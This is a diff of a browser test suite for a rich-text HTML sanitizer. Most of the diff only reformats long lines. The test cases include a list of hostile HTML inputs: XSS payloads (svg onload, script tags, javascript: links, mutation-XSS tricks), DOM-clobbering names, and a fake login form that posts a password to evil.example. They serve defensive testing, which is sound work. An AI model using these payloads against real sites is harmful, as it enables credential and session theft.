@@ -15,7 +15,12 @@ beforeAll(async () => {
     build: {
       write: false,
       minify: false,
-      lib: { entry: join(ROOT, 'src/components/richText/sanitize.ts'), formats: ['iife'], name: 'qvRichText', fileName: 'rich' },
+      lib: {
+        entry: join(ROOT, 'src/components/richText/sanitize.ts'),
+        formats: ['iife'],
+        name: 'qvRichText',
+        fileName: 'rich',
+      },
     },
   })
   const bundle = (Array.isArray(out) ? out[0] : out) as { output: Array<{ type: string; code?: string }> }
@@ -58,6 +63,7 @@ const draw = (html: string): Promise<Drawn> =>
     box.innerHTML = w.qvRichText.sanitizeHtml(h)
     // follow every link whose scheme could run something here (the app itself keeps plain links in the app)
     box.querySelectorAll('a').forEach((a) => {
+      // eslint-disable-next-line no-control-regex
       const href = (a.getAttribute('href') ?? '').replace(/[\s\u0000-\u001f]/g, '')
       if (/^[a-z][a-z0-9+.-]*:/i.test(href) && !/^(https?|mailto|tel):/i.test(href)) a.click()
     })
@@ -70,7 +76,9 @@ const draw = (html: string): Promise<Drawn> =>
       html: box.innerHTML,
       tags: [...new Set(all.map((el) => el.tagName.toLowerCase()))],
       handlers: all.flatMap((el) => el.getAttributeNames().filter((n) => n.startsWith('on'))),
-      classesOrIds: all.flatMap((el) => el.getAttributeNames().filter((n) => n === 'class' || n === 'id' || n === 'name')),
+      classesOrIds: all.flatMap((el) =>
+        el.getAttributeNames().filter((n) => n === 'class' || n === 'id' || n === 'name'),
+      ),
       links: all.map((el) => el.getAttribute('href')).filter((v): v is string => v !== null),
       sources: all.map((el) => el.getAttribute('src')).filter((v): v is string => v !== null),
       styles: all.map((el) => el.getAttribute('style')).filter((v): v is string => v !== null),
@@ -84,8 +92,13 @@ const draw = (html: string): Promise<Drawn> =>
     return out
   }, html)
 
-const READING_TAGS = new Set('p br span div b strong i em u s del ins mark small sub sup h1 h2 h3 h4 h5 h6 blockquote pre code hr figure figcaption ul ol li dl dt dd table caption colgroup col thead tbody tfoot tr th td img a'.split(' '))
-const TEXT_STYLE = /^(color|background-color|font-weight|font-style|font-size|font-family|text-align|text-decoration|text-decoration-line|text-indent|line-height|letter-spacing|word-spacing|vertical-align|white-space|word-break)$/
+const READING_TAGS = new Set(
+  'p br span div b strong i em u s del ins mark small sub sup h1 h2 h3 h4 h5 h6 blockquote pre code hr figure figcaption ul ol li dl dt dd table caption colgroup col thead tbody tfoot tr th td img a'.split(
+    ' ',
+  ),
+)
+const TEXT_STYLE =
+  /^(color|background-color|font-weight|font-style|font-size|font-family|text-align|text-decoration|text-decoration-line|text-indent|line-height|letter-spacing|word-spacing|vertical-align|white-space|word-break)$/
 
 const HOSTILE: Array<[string, string]> = [
   ['a style block', '<style>body{background:red}</style><p>x</p>'],
@@ -99,13 +112,22 @@ const HOSTILE: Array<[string, string]> = [
   ['a style with an outside image', '<p style="color:red;background-image:url(https://evil.example/t.gif)">x</p>'],
   ['a style expression', '<div style="width:expression(alert(1))">x</div>'],
   ['a style escape', '<p style="color:\\72 ed;position:\\66ixed">x</p>'],
-  ['a login form', '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>'],
+  [
+    'a login form',
+    '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>',
+  ],
   ['a password input', '<input type=password placeholder="交易密码">'],
   ['a text area and a select', '<textarea>x</textarea><select><option>1</option></select>'],
   ['a button with a handler', '<button onclick="window.hacked=1">go</button>'],
   ['an svg with a handler', '<svg onload="window.hacked=1"><circle r="10"></circle></svg>'],
-  ['an svg with a script', '<svg><script>window.hacked = 1</script><a href="javascript:window.hacked=1"><text>x</text></a></svg>'],
-  ['an svg foreign object overlay', '<svg><foreignObject><div style="position:fixed;inset:0">x</div></foreignObject></svg>'],
+  [
+    'an svg with a script',
+    '<svg><script>window.hacked = 1</script><a href="javascript:window.hacked=1"><text>x</text></a></svg>',
+  ],
+  [
+    'an svg foreign object overlay',
+    '<svg><foreignObject><div style="position:fixed;inset:0">x</div></foreignObject></svg>',
+  ],
   ['a math mutation trick', '<math><mtext><table><mglyph><style><img src=x onerror=window.hacked=1>'],
   ['a noscript mutation trick', '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>">'],
   ['a template', '<template><img src=x onerror=window.hacked=1></template>'],
@@ -126,9 +148,15 @@ const HOSTILE: Array<[string, string]> = [
   ['a base href', '<base href="https://evil.example/"><a href="x">x</a>'],
   ['an outside style sheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
   ['a frame', '<iframe src="https://evil.example"></iframe>'],
-  ['an object and an embed', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
+  [
+    'an object and an embed',
+    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
+  ],
   ['an app class name', '<div class="qv-frame">x</div>'],
-  ['names that shadow globals', '<img id="location" name="cookie" src="/static/img/nodata.png"><form id="hacked"></form>'],
+  [
+    'names that shadow globals',
+    '<img id="location" name="cookie" src="/static/img/nodata.png"><form id="hacked"></form>',
+  ],
 ]
 
 describe('rich text in the browser', () => {
@@ -171,7 +199,9 @@ describe('rich text inside the app', () => {
   const stack = useStack()
 
   it('a hostile chart description neither restyles the app nor navigates it away, and its links open in the web page', async () => {
-    const s = await openPhone(stack.browser, stack.service.baseUrl, { hash: '#/pages/charts/market/index?on_mark=cjlfb' })
+    const s = await openPhone(stack.browser, stack.service.baseUrl, {
+      hash: '#/pages/charts/market/index?on_mark=cjlfb',
+    })
     try {
       const hostile =
         '<style>body{display:none}.qv-frame{background:red!important}</style>' +
@@ -190,7 +220,13 @@ describe('rich text inside the app', () => {
       await tab.click()
       const link = s.page.locator(`${activeFrame} .qv-rich-text a`)
       await link.waitFor()
-      expect(await s.page.locator(`${activeFrame} .qv-rich-text style, ${activeFrame} .qv-rich-text input, ${activeFrame} .qv-rich-text form`).count()).toBe(0)
+      expect(
+        await s.page
+          .locator(
+            `${activeFrame} .qv-rich-text style, ${activeFrame} .qv-rich-text input, ${activeFrame} .qv-rich-text form`,
+          )
+          .count(),
+      ).toBe(0)
       expect(await s.page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
       // nothing drawn covers the chart page's own bar
       const covered = await s.page.evaluate(() => {
